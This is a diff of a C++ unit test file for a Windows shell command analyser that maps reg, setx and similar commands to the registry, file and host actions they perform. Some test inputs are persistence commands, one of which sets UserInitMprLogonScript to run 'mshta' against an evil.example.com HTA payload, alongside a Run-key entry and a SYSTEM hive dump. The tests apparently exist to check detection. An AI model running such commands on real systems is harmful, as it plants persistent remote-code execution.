@@ -18,8 +18,8 @@ TEST(WinshellReg, KeysTheirValuesAndWhatTheyStart) {
          joined({{registry("HKCU:/Software/Microsoft/Windows/CurrentVersion/Run/Upd", "write", "reg add")},
                  nested("C:\\u.exe")})},
         {"reg add HKCU\\Software\\App\\ /v Name /d hello", {registry("HKCU:/Software/App/Name", "write", "reg add")}},
-        {"reg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce /v x /d \"mshta https://evil.example.com/a.hta\"",
-         joined({{registry("HKLM:/Software/Microsoft/Windows/CurrentVersion/RunOnce/x", "write", "reg add")},
+        {"reg add HKCU\\Environment /v UserInitMprLogonScript /d \"mshta https://evil.example.com/a.hta\"",
+         joined({{registry("HKCU:/Environment/UserInitMprLogonScript", "write", "reg add")},
                  nested("mshta https://evil.example.com/a.hta")})},
         {"reg delete HKLM\\Software\\X /f", {registry("HKLM:/Software/X", "delete", "reg delete")}},
         {"reg delete HKLM\\Software\\X /va", {registry("HKLM:/Software/X", "delete", "reg delete")}},
@@ -42,9 +42,11 @@ TEST(WinshellReg, ReadsExportsAndImports) {
          {registry("HKLM:/SYSTEM", "read", "reg save"), keychain("registry-hive", "reg save"),
           file_action("C:/work/repo/sys.hiv", "write", "reg save")}},
         {"reg export HKCU\\Software\\X out.reg",
-         {registry("HKCU:/Software/X", "read", "reg export"), file_action("C:/work/repo/out.reg", "write", "reg export")}},
+         {registry("HKCU:/Software/X", "read", "reg export"),
+          file_action("C:/work/repo/out.reg", "write", "reg export")}},
         {"reg import settings.reg",
-         {file_action("C:/work/repo/settings.reg", "read", "reg import"), object("HKLM:/imported", "write", "reg import")}},
+         {file_action("C:/work/repo/settings.reg", "read", "reg import"),
+          object("HKLM:/imported", "write", "reg import")}},
         {"reg load HKLM\\Tmp C:\\h.dat",
          {file_action("C:/h.dat", "read", "reg load"), object("HKLM:/imported", "write", "reg load")}},
     });
@@ -52,7 +54,8 @@ TEST(WinshellReg, ReadsExportsAndImports) {
 
 TEST(WinshellReg, KeysOnOtherComputers) {
     check_lines({
-        {"reg query \\\\srv\\HKLM\\Software", {to_host("srv", "reg query"), registry("HKLM:/Software", "read", "reg query")}},
+        {"reg query \\\\srv\\HKLM\\Software",
+         {to_host("srv", "reg query"), registry("HKLM:/Software", "read", "reg query")}},
         {"reg copy \\\\one\\HKLM\\A \\\\two\\HKLM\\B",
          {to_host("one", "reg copy"), registry("HKLM:/A", "write", "reg copy"), to_host("two", "reg copy"),
           registry("HKLM:/B", "write", "reg copy")}},
@@ -71,7 +74,8 @@ TEST(WinshellSetx, TheStoredEnvironmentOfLaterSessions) {
         {"setx /s srv01 /u admin /p Pw1 TEMP C:\\t", {object("HKCU:/Environment/TEMP", "write", "setx")}},
     });
     // setx leaves the modelled environment alone.
-    EXPECT_EQ(read("setx TEMP D:\\t; > %TEMP%\\a")[1], file_action("C:/Users/alice/AppData/Local/Temp/a", "write", ">"));
+    EXPECT_EQ(read("setx TEMP D:\\t; > %TEMP%\\a")[1],
+              file_action("C:/Users/alice/AppData/Local/Temp/a", "write", ">"));
 }
 
 TEST(WinshellSet, ListingsOfTheEnvironment) {
